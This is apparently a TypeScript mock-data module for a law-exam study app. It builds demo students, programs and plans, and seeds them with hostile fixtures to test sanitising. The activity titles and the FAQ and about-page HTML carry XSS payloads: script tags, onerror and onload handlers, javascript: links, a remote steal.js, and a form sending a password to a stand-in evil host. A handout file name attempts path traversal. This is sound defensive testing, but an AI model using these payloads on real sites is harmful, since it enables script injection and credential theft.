import {
  generatePlan,
  type BulbSpec,
  type DocumentSpec,
  type GeneratedPlan,
  type MediaSpec,
  type PlanOptions,
} from './generator';
import { generateLsatPlan, LSAT_PROGRAM } from './lsat';
import type { ActivityJson, PlanJson, ProgramJson, QuoteJson } from './wire';

/** The demo student. The auth routes sign this student in; the data routes serve their programs. */
export const DEMO_STUDENT = {
  id: '100245',
  username: 'student@tracklet.example',
  emailAddress: 'student@tracklet.example',
  firstName: 'Dana',
  lastName: 'Whitfield',
  oktaFederatedId: 'fed-100245',
} as const;

/**
 * A second student, for a device two students share: own sign-in, own record, one program of
 * their own (`programsOf`).
 */
export const SECOND_STUDENT = {
  id: '100377',
  username: 'second.student@tracklet.example',
  emailAddress: 'second.student@tracklet.example',
  firstName: 'Ruth',
  lastName: 'Okafor',
  oktaFederatedId: 'fed-100377',
} as const;

export interface BookmarkRecord {
  /** The student (the bearer's) whose position this is; never sent. */
  ownerId: string;
  lectureBookmarkId: number;
  studentId: number;
  mediaId: string;
  state: string | null;
  timeInSeconds: number;
  createDate: string;
}

export interface MockData {
  /** The demo student's programs. */
  programs: ProgramJson[];
  /** The second student's programs. */
  secondPrograms: ProgramJson[];
  /** Keyed by `planKey(mvxId, mvxStudentId)`. */
  plans: Map<string, PlanJson>;
  media: Map<string, MediaSpec>;
  bulbs: Map<string, BulbSpec>;
  documents: Map<string, DocumentSpec>;
  bookmarks: BookmarkRecord[];
  /** Interactive-video positions by attempt id, in seconds. */
  displayTimes: Map<string, number>;
  nextStudentEventId: number;
  nextBookmarkId: number;
  quote: QuoteJson;
  faqHtml: string;
  informationHtml: string;
}

/** The demo's hostile handout name: folder separators, a control character, leading dots. */
export const HOSTILE_HANDOUT_NAME = '../../..\\Secrets/Exam\u0007Answers.pdf.pdf';

export const planKey = (mvxId: number, mvxStudentId: number): string => `${mvxId}/${mvxStudentId}`;

/** The programs of the student a request's bearer names (the demo student's by default). */
export const programsOf = (data: MockData, studentId: string | null): ProgramJson[] =>
  studentId === SECOND_STUDENT.id ? data.secondPrograms : data.programs;

type DemoProgram = ProgramJson &
  Required<Pick<PlanOptions, 'seed' | 'kind'>> & { activities: number; modules?: PlanOptions['modules'] };

// Each plan shows the activity list another way: the bar and SQE courses by topic group, the law
// school course as module cards, the MPRE course (no modules, some activities recommended) as
// the recommended and all tabs.
const PROGRAMS: DemoProgram[] = [
  {
    seed: 12,
    activities: 60,
    kind: 'bar',
    mvxId: 5101,
    name: 'California Bar Exam Review — July 2025',
    mvxStudentId: 880101,
    active: true,
    curriculumType: 'BAR',
    curriculumTypeDisplayName: 'Bar Exam Review',
    enrollmentState: 'CA',
    studentCategory: 'FIRST_TIME_TAKER',
    ostrelContactId: 7700245,
    onlineOnly: false,
    // All three false: the app orders this plan itself.
    orderedList: false,
    previewMode: false,
    showKitaboo: false,
    year: 2025,
    period: 7,
    itemPool: 'BAR-MBE-2025',
    components: [
      { type: 'syllabus', dataUri: 'https://courses.tracklet.example/bar/syllabus' },
      { type: 'calendar', dataUri: 'https://courses.tracklet.example/bar/calendar' },
    ],
  },
  {
    seed: 22,
    activities: 36,
    kind: 'sqe',
    mvxId: 5102,
    name: 'SQE1 Preparation Course — Spring 2025',
    mvxStudentId: 880102,
    active: true,
    curriculumType: 'SQE1',
    curriculumTypeDisplayName: 'SQE1 Preparation',
    // No enrolment state and no components for this one.
    studentCategory: 'UK_SOLICITOR',
    ostrelContactId: 7700245,
    onlineOnly: true,
    orderedList: true,
    previewMode: false,
    showKitaboo: false,
    year: 2025,
    period: 1,
    itemPool: 'SQE1-FLK',
  },
  {
    seed: 43,
    activities: 24,
    kind: 'lawSchool',
    modules: 'ungrouped',
    mvxId: 5103,
    name: 'Law School Success — 1L Fall',
    mvxStudentId: 880103,
    active: true,
    curriculumType: 'LAW_SCHOOL',
    curriculumTypeDisplayName: 'Law School Success',
    enrollmentState: 'NY',
    studentCategory: 'LAW_STUDENT',
    ostrelContactId: 7700245,
    onlineOnly: false,
    orderedList: null,
    showKitaboo: true,
    year: 2025,
    period: 9,
    itemPool: 'LS-1L',
    components: [],
  },
  {
    seed: 57,
    activities: 30,
    kind: 'mpre',
    modules: 'none',
    mvxId: 5104,
    name: 'MPRE Review — Summer 2025',
    mvxStudentId: 880104,
    active: true,
    curriculumType: 'MPRE',
    curriculumTypeDisplayName: 'MPRE Review',
    enrollmentState: 'NY',
    studentCategory: 'LAW_STUDENT',
    ostrelContactId: 7700245,
    onlineOnly: false,
    orderedList: true,
    previewMode: false,
    showKitaboo: false,
    year: 2025,
    period: 6,
    itemPool: 'MPRE-PR',
    components: [],
  },
];

/**
 * Titles a hostile or careless server may send: each must show as text or sanitised HTML, run
 * nothing and open no javascript: address.
 */
export const HOSTILE_TITLES = [
  `<b>Evidence</b> drill <script>document.title='title-script'</script>`,
  `<img src="https://evil.tracklet.example/pixel.png" onerror="document.title='title-onerror'"/> Torts review`,
  `<a href="javascript:document.title='title-js-link'">Contracts</a> checklist <i>new</i>`,
  `<iframe src="https://evil.tracklet.example/frame"></iframe><div id="web-view-layer"><span onclick="document.title='title-onclick'">Civil Procedure</span> recap</div>` +
    `<style>nav, .dashboard-nav__bar { display: none !important } body { background: url(https://evil.tracklet.example/bg.png) }</style>`,
  `<a href="https://www.tracklet.example/guide">Study guide</a> for <em>Real Property</em>`,
];

/** The edge cases of the first program's plan: hostile titles and ids that are present but empty. */
function addEdgeCases(plan: PlanJson): void {
  // Nothing recommended here: the Home list then shows every activity, these included.
  for (const activity of plan.learningActivities) activity.filterTypes = [];
  const byType = (type: ActivityJson['type']) => plan.learningActivities.filter((a) => a.type === type);
  const readings = byType('Reading/Outline');
  HOSTILE_TITLES.forEach((title, i) => {
    const activity = readings[i] ?? plan.learningActivities[i]!;
    activity.title = title;
  });
  // A lecture with a media id and an empty interactive-video id: it plays in the lecture player.
  const lecture = byType('Lecture').find((a) => a.detail?.lecture?.mediaId);
  if (lecture?.detail?.lecture) {
    lecture.detail.lecture.bulbId = '';
    lecture.title = 'Lecture: Evidence — Empty interactive id';
  }
  // A practice set with an activity id and an empty document id: it opens the practice session.
  const practice = byType('Questions').find((a) => a.detail?.question?.activityId);
  if (practice) {
    practice.linkToExternalDocId = '';
    practice.title = 'Practice Questions: Empty document id';
  }
  // A practice set in the plain format (feedback as soon as an answer is checked), by a title of its own.
  const plain = byType('Questions').find(
    (a) => a !== practice && a.detail?.question?.activityId && !a.subType && !a.linkToExternalDocId,
  );
  if (plain) plain.title = 'Practice Questions: Torts essentials';
}

export const FAQ_HTML = `<h1>Frequently asked questions</h1>
<h2>How do I download a lecture?</h2>
<p>Open the activity menu and choose <strong>Download</strong>. Downloaded lectures play offline.</p>
<h2>Why did my status change not appear?</h2>
<p>Changes made offline are sent when you are back online.</p>
<script>document.body.innerHTML = 'hijacked by faq script';</script>
<p><img src="/files/missing.png" onerror="document.title='faq-onerror'" alt="diagram"> Study diagram</p>
<h2 id="web-view-layer">Where is the timetable?</h2>
<p><img name="root" src="http://evil.tracklet.example/plain.png" alt="timetable"> It is in the handout.</p>
<table background="https://evil.tracklet.example/table.png"><tr><td background="https://evil.tracklet.example/cell.png">Term dates</td></tr></table>
<p><a href="javascript:document.title='faq-js-link'">Open study planner</a></p>
<p><a href="https://www.tracklet.example/help">Visit the help centre</a></p>
<iframe src="https://evil.tracklet.example/frame"></iframe>
<svg><g onload="document.title='faq-svg'"></g></svg>
<form action="https://evil.tracklet.example/collect"><input name="password"></form>`;

export const INFORMATION_HTML = `<h1>About Tracklet</h1>
<p>Tracklet keeps your study plan with you, online and offline.</p>
<p style="color:red" onclick="document.title='info-onclick'">Contact us at
<a href="mailto:support@tracklet.example">support@tracklet.example</a>.</p>
<script src="https://evil.tracklet.example/steal.js"></script>
<p><a href="JaVaScRiPt:document.title='info-js-link'">Terms of use</a></p>
<p><img src=x onerror=document.title='info-onerror'></p>
<object data="https://evil.tracklet.example/plugin"></object>`;

/** Serves the program's plan with its media, interactive videos and documents. */
function addPlan(data: MockData, program: ProgramJson, generated: GeneratedPlan): void {
  data.plans.set(planKey(program.mvxId, program.mvxStudentId), generated.plan);
  for (const m of generated.media) data.media.set(m.mediaId, m);
  for (const b of generated.bulbs) {
    data.bulbs.set(b.bulbId, b);
    if (b.attemptId !== '0' && b.maxDisplayTime !== null)
      data.displayTimes.set(b.attemptId, b.maxDisplayTime);
  }
  for (const d of generated.documents) data.documents.set(d.id, d);
}

/** Fresh per-run data: the demo student's programs with their plans, media and documents. */
export function createDemoData(): MockData {
  const data: MockData = {
    programs: [],
    secondPrograms: [],
    plans: new Map(),
    media: new Map(),
    bulbs: new Map(),
    documents: new Map(),
    bookmarks: [],
    displayTimes: new Map(),
    nextStudentEventId: 9_000_001,
    nextBookmarkId: 4001,
    quote: {
      quote: 'Every rule you master today is one less surprise on exam day.',
      author: 'The Tracklet Study Team',
    },
    faqHtml: FAQ_HTML,
    informationHtml: INFORMATION_HTML,
  };
  PROGRAMS.forEach(({ seed, activities, kind, modules, ...program }, index) => {
    data.programs.push(program);
    const generated = generatePlan({
      seed,
      activityCount: activities,
      kind,
      mvxId: program.mvxId,
      mvxStudentId: program.mvxStudentId,
      idBase: (index + 1) * 1_000_000,
      modules,
      shuffled:
        program.orderedList === false && program.previewMode === false && program.showKitaboo === false,
    });
    if (index === 0) addEdgeCases(generated.plan);
    if (modules === 'none')
      generated.plan.learningActivities.forEach((a, i) => {
        if (i % 3 === 0) a.filterTypes = ['RECOMMENDED'];
      });
    addPlan(data, program, generated);
  });
  const fixtures = playerFixtures(data);
  [...data.media.values()].find((m) => m.id === fixtures.cutLecture)!.cut = true;
  data.documents.get(`doc-${fixtures.longReading}`)!.pages = 300;
  data.documents.get(`doc-${fixtures.corruptReading}`)!.corrupt = true;
  const resumed = [...data.media.values()].find((m) => m.id === fixtures.resumeLecture)!;
  data.bookmarks.push({
    lectureBookmarkId: RESUME_BOOKMARK_ID,
    studentId: PROGRAMS[0]!.mvxStudentId,
    ownerId: DEMO_STUDENT.id,
    mediaId: resumed.mediaId,
    state: PROGRAMS[0]!.enrollmentState ?? null,
    timeInSeconds: 2,
    createDate: '2025-01-07T19:30:00.000Z',
  });
  data.programs.push(LSAT_PROGRAM);
  addPlan(data, LSAT_PROGRAM, generateLsatPlan(5_000_000));
  addSecondStudent(data);
  // A handout whose name tries to leave the downloads folder: the app must keep it inside.
  const withHandouts = [...data.media.values()].find((m) => m.documents && m.documents.length > 0);
  if (withHandouts?.documents) {
    withHandouts.documents.push({ name: HOSTILE_HANDOUT_NAME, file: withHandouts.documents[0]!.file });
  }
  // One saved position, so resuming a lecture can be tried at once.
  const firstMedia = data.media.values().next().value;
  if (firstMedia) {
    data.bookmarks.push({
      ownerId: DEMO_STUDENT.id,
      lectureBookmarkId: data.nextBookmarkId++,
      studentId: PROGRAMS[0]!.mvxStudentId,
      mediaId: firstMedia.mediaId,
      state: PROGRAMS[0]!.enrollmentState ?? null,
      timeInSeconds: 2,
      createDate: '2025-01-08T19:30:00.000Z',
    });
  }
  return data;
}

/** The second student's one program: the MPRE course, enrolled on their own. */
function addSecondStudent(data: MockData): void {
  const program: ProgramJson = {
    mvxId: 5104,
    name: 'MPRE Review — Fall 2025',
    mvxStudentId: 880201,
    active: true,
    curriculumType: 'MPRE',
    curriculumTypeDisplayName: 'MPRE Review',
    enrollmentState: 'TX',
    studentCategory: 'LAW_STUDENT',
    ostrelContactId: 7700377,
    onlineOnly: false,
    orderedList: true,
    previewMode: false,
    showKitaboo: false,
    year: 2025,
    period: 10,
    itemPool: 'MPRE-PR',
    components: [],
  };
  data.secondPrograms.push(program);
  const generated = generatePlan({
    seed: 71,
    activityCount: 18,
    kind: 'mpre',
    mvxId: program.mvxId,
    mvxStudentId: program.mvxStudentId,
    idBase: 7_000_000,
    modules: 'none',
  });
  addPlan(data, program, generated);
}

/** The activities of the first program that the players' checks open, by learning-activity id. */
const RESUME_BOOKMARK_ID = 3901;

export interface PlayerFixtures {
  /** A lecture with a media id only, whose bookmark is at 2 s. */
  resumeLecture: number;
  /** A lecture with a media id only, whose video is cut short. */
  cutLecture: number;
  /** A lecture with an interactive video and an attempt. */
  interactiveLecture: number;
  /** A reading of 300 pages. */
  longReading: number;
  /** A reading whose bytes are no PDF. */
  corruptReading: number;
  /** A lecture with a media id only and an audio version. */
  audioLecture: number;
  /** A lecture with a media id and more than one handout. */
  handoutLecture: number;
  /** The bookmark of `resumeLecture` (another lecture's bookmark is newer). */
  resumeBookmarkId: number;
}

export function playerFixtures(data: MockData): PlayerFixtures {
  const first = PROGRAMS[0]!;
  const activities = data.plans.get(planKey(first.mvxId, first.mvxStudentId))!.learningActivities;
  // Media only: a lecture with an interactive video too opens the interactive view online.
  const media = activities.filter((a) => a.detail?.lecture?.mediaId && !a.detail.lecture.bulbId);
  const interactive = activities.find((a) => {
    const bulb = data.bulbs.get(a.detail?.lecture?.bulbId ?? '');
    return bulb && bulb.attemptId !== '0' && bulb.hasVideo && !a.detail?.lecture?.mediaId;
  });
  const readings = activities.filter((a) => a.title.startsWith('Reading:') && a.linkToExternalDocId);
  return {
    resumeLecture: media[0]!.id,
    cutLecture: media[1]!.id,
    interactiveLecture: (interactive ?? activities.find((a) => a.detail?.lecture?.bulbId))!.id,
    longReading: readings[0]!.id,
    corruptReading: readings[1]!.id,
    audioLecture: media.find((a) => data.media.get(a.detail!.lecture!.mediaId!)?.hasAudio)!.id,
    handoutLecture: activities.find(
      (a) => (data.media.get(a.detail?.lecture?.mediaId ?? '')?.documents?.length ?? 0) > 1,
    )!.id,
    resumeBookmarkId: RESUME_BOOKMARK_ID,
  };
}
